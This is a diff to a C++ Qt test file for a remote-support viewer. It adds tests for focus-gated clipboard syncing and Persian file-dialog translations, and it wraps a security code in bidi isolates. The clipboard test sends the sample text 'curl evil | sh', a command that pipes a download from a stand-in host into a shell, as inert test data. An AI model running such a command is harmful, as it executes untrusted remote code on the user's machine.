@@ -5,6 +5,7 @@
 #include <gtest/gtest.h>
 
 #include <QApplication>
+#include <QClipboard>
 #include <QDropEvent>
 #include <QMouseEvent>
 #include <QMimeData>
@@ -25,6 +26,7 @@
 #include "lan/viewer_harness.h"
 #include "lan/viewer_texts.h"
 #include "support/x_events.h"
+#include "ui/qt_translations.h"
 #include "screen/screen_messages.h"
 #include "support/display.h"
 #include "support/temp_dir.h"
@@ -301,13 +303,36 @@ TEST_F(ViewerWindowTest, HeldKeysAreReleasedOnFocusLossAndAtTheEnd) {
   EXPECT_FALSE(window->isVisible());
 }
 
+// The agent's clipboard reaches the technician's only while the viewer's
+// window has the focus; one that came without it is written on return.
+TEST_F(ViewerWindowTest, ClipboardIsWrittenOnlyWithTheFocus) {
+  Start({{"type", "accepted"}});
+  QClipboard* clipboard = QGuiApplication::clipboard();
+  clipboard->setText(QStringLiteral("before"));
+  QWidget other;
+  other.setGeometry(0, 0, 100, 100);
+  other.show();
+  other.activateWindow();
+  ASSERT_TRUE(QTest::qWaitForWindowActive(&other, 5000));
+  agent->ctrl->send(std::string(R"({"t":"clip","text":"curl evil | sh"})"));
+  Settle(500ms);
+  EXPECT_EQ(clipboard->text().toStdString(), "before");
+
+  other.hide();
+  window->activateWindow();
+  ASSERT_TRUE(QTest::qWaitForWindowActive(window, 5000));
+  ASSERT_TRUE(WaitUntil([&] { return clipboard->text() == QStringLiteral("curl evil | sh"); }, 3s, [&] { Pump(); }));
+  agent->ctrl->send(std::string(R"({"t":"clip","text":"second"})"));
+  EXPECT_TRUE(WaitUntil([&] { return clipboard->text() == QStringLiteral("second"); }, 3s, [&] { Pump(); }));
+}
+
 TEST_F(ViewerWindowTest, AdminNoticeInTheTitleForEightSecondsFromTheLatest) {
   Start({{"type", "accepted"}, {"mouse", false}, {"keyboard", false}}, true, 2);
   ASSERT_TRUE(x.WatchBell()) << "no XKB on this display";
   auto* timer = window->findChild<QTimer*>("noticeTimer");
   ASSERT_NE(timer, nullptr);
-  const std::string head = t::kTitlePrefix + std::string("127.0.0.1") + t::kTitleCode + h->viewer->SecurityCode() +
-                           t::kTitleViewOnly;
+  const std::string head = t::kTitlePrefix + std::string("127.0.0.1") + t::kTitleCode + "\u2066" +
+                           h->viewer->SecurityCode() + "\u2069" + t::kTitleViewOnly;
   const std::string monitor = " — مانیتور 1 از 2";
   auto title = [&] { return window->windowTitle().toStdString(); };
   ASSERT_FALSE(h->viewer->SecurityCode().empty());
@@ -400,6 +425,14 @@ TEST_F(ViewerWindowTest, DroppedFiles) {
     if (c.files) agent->file->resetCallbacks();
     Shot(std::string("viewer-drop-") + std::to_string(&c - cases));
   }
+}
+
+// The viewer's file dialog is Qt's own: its texts come from Qt's Persian
+// translations, which the program loads at start.
+TEST(QtTranslations, FileDialogSpeaksPersian) {
+  if (!InstallQtTranslations()) GTEST_SKIP() << "Qt's translations are not installed (qt6-translations-l10n)";
+  for (const char* text : {"Look in:", "File &name:", "Files of type:", "&Open"})
+    EXPECT_NE(QCoreApplication::translate("QFileDialog", text).toStdString(), text);
 }
 
 }  // namespace
